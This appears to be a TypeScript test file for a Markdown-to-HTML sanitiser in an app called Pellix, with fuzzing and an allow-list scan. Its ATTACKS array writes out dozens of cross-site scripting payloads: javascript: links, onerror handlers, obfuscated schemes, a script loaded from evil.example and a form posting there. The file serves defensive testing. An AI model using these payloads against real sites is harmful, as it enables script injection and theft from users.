/*
 * Converts hostile and random Markdown to HTML, scans the resulting tags and holds them against
 * lists of allowed elements, attributes, link schemes and picture sources. problemsOf names each
 * breach, so an empty array means a pass and a failing test shows what got through. The same check
 * serves the fixed attacks and the generated mixtures. Two further tests make sure that ordinary
 * links and pictures still work and that the page's policy leaves scripts no source.
 */
import fc from 'fast-check';
import { markdownPage, markdownToHtml } from '../Components/markdown';
import { browserScheme, tagsOf } from './support/htmlScan';

// Event details come from the server as Markdown. Whatever they hold, the page made of them
// may contain no script, no event handler, no frame or form, and links only to web, mail and
// telephone addresses (pictures only from the Pellix server or inside the text).

const ELEMENTS = new Set([
  'p',
  'h1',
  'h2',
  'h3',
  'h4',
  'h5',
  'h6',
  'a',
  'img',
  'ul',
  'ol',
  'li',
  'table',
  'thead',
  'tbody',
  'tr',
  'th',
  'td',
  'em',
  'strong',
  'del',
  'code',
  'pre',
  'blockquote',
  'hr',
  'br',
  'input',
]);
/**
 * Because this lists what is allowed, attributes such as onerror or style count as problems
 * without being named anywhere.
 */
const ATTRIBUTES = new Set([
  'href',
  'src',
  'alt',
  'title',
  'rel',
  'align',
  'start',
  'disabled',
  'type',
  'checked',
  'class',
]);
const LINK_SCHEMES = new Set(['http', 'https', 'mailto', 'tel']);
const SERVER = 'https://pellix.example.org/PELLIX_Server';
/**
 * The slash after the host is part of the match; without it a longer host name starting with the
 * same characters would pass as the server.
 */
const SERVER_PICTURE = /^https:\/\/pellix\.example\.org\//;
/**
 * SVG is left out of the picture types, so the image/svg+xml entry among the attacks must not come
 * through as a src. The end anchor keeps anything from following the base64 text.
 */
const DATA_PICTURE = /^data:image\/(png|jpeg|gif|webp);base64,[A-Za-z0-9+/=]*$/;
const convert = (markdown: string) => markdownToHtml(markdown, { server: SERVER });

function problemsOf(html: string): string[] {
  const problems: string[] = [];
  for (const tag of tagsOf(html)) {
    if (!ELEMENTS.has(tag.name)) problems.push(`element <${tag.name}>`);
    for (const [name, value] of tag.attributes) {
      if (!ATTRIBUTES.has(name)) problems.push(`attribute ${name} on <${tag.name}>`);
      // An href in which no scheme is found is reported too, because the fallback is not in the
      // set.
      if (name === 'href' && !LINK_SCHEMES.has(browserScheme(value) ?? ''))
        problems.push(`href ${value}`);
      if (name === 'src' && !SERVER_PICTURE.test(value) && !DATA_PICTURE.test(value))
        problems.push(`src ${value}`);
      // Input elements are allowed for task list boxes such as "- [x]", so a type other than
      // checkbox is a problem.
      if (tag.name === 'input' && name === 'type' && value !== 'checkbox')
        problems.push(`input ${value}`);
    }
  }
  return problems;
}

/**
 * The entries vary the spelling as well as the element: mixed case, a leading space, a tab inside
 * the scheme, a character reference, and quotes that try to end an attribute early.
 */
const ATTACKS = [
  '<script>window.__pwned=1</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=window.__pwned=1>',
  '<svg onload=alert(1)>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<a href="javascript:alert(1)">tap</a>',
  '[tap](javascript:alert(1))',
  '[tap](JaVaScRiPt:alert(1))',
  '[tap]( javascript:alert(1))',
  '[tap](java\tscript:alert(1))',
  '[tap](&#106;avascript:alert(1))',
  '[tap](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
  '[tap](vbscript:msgbox)',
  '[tap](file:///etc/passwd)',
  '[tap](intent://scan/#Intent;scheme=zxing;end)',
  '![x](javascript:alert(1))',
  '![x](data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+)',
  '![x" onerror="alert(1)](https://example.org/a.png)',
  '[x](https://example.org/" onclick="alert(1))',
  '[x](https://example.org/a "t\\" onmouseover=\\"alert(1)")',
  '<form action=https://evil.example><button>Go</button></form>',
  '<details open ontoggle=alert(1)>',
  '<style>body{background:url(javascript:alert(1))}</style>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<!-- <script>alert(1)</script> -->',
  // Text after an inline raw tag used to come through unescaped.
  'www.example.org/<script><img src=x onerror=window.__pwned=1//',
  'see <style><img src=x onerror=alert(1)//',
  '`<script>`',
  'www.example.org/<script>',
  '<https://example.org/"onmouseover="alert(1)>',
  'mailto:ops@example.org',
  '| a | b |\n|---|---|\n| <script>x</script> | [y](javascript:z) |',
  '- [x] <img src=x onerror=alert(1)>',
];

it.each(ATTACKS)('runs nothing and links nowhere unsafe: %s', (markdown) => {
  expect(problemsOf(convert(markdown))).toEqual([]);
});

it('keeps safe links and pictures working', () => {
  const html = convert(
    '[site](https://example.org/a?b=1&c=2) [mail](mailto:ops@example.org) [call](tel:+441234) ![map](/PELLIX_Server/media/m.png) www.example.com',
  );
  const hrefs = tagsOf(html).flatMap((t) =>
    t.attributes.filter(([n]) => n === 'href').map(([, v]) => v),
  );
  expect(hrefs).toEqual([
    'https://example.org/a?b=1&c=2',
    'mailto:ops@example.org',
    'tel:+441234',
    'http://www.example.com',
  ]);
  // The picture was given as a path from the root, so it is joined to the origin of SERVER and
  // /PELLIX_Server appears once, not twice.
  expect(html).toContain('<img src="https://pellix.example.org/PELLIX_Server/media/m.png"');
});

// Pieces are joined without a separator, so one can open what another closes: '![', '](',
// 'javascript:' and ')' in a row make a picture with a script address, though none of them is an
// attack alone.
it('any mixture of Markdown and attacks stays inert', () => {
  const piece = fc.oneof(
    fc.constantFrom(...ATTACKS),
    fc.constantFrom(
      '# ',
      '**',
      '~~',
      '[',
      '](',
      ')',
      '<',
      '>',
      '"',
      "'",
      '\n',
      '\n\n',
      '|',
      '`',
      '&#',
      'javascript:',
      '![',
      'data:image/png;base64,',
      'https://pellix.example.org',
      '/PELLIX_Server/',
      'on',
      '=',
      ' ',
    ),
    fc.string({ maxLength: 12 }),
  );
  let tried = 0;
  fc.assert(
    fc.property(fc.array(piece, { maxLength: 25 }), (pieces) => {
      tried += 1;
      expect(problemsOf(convert(pieces.join('')))).toEqual([]);
    }),
    { numRuns: 3000 },
  );
  console.log(`markdown: ${ATTACKS.length} attacks, ${tried} generated mixtures`);
});

it('the page forbids every script by its policy', () => {
  const page = markdownPage('hello');
  const policy = /Content-Security-Policy" content="([^"]*)"/.exec(page)?.[1] ?? '';
  // Without a script-src, browsers apply default-src to scripts, and 'none' then blocks them. A
  // script-src would override that default, so its absence is checked as well. If no policy is
  // found, this first expectation fails, so the second cannot pass merely for lack of text.
  expect(policy).toMatch(/default-src 'none'/);
  expect(policy).not.toMatch(/script-src/);
});
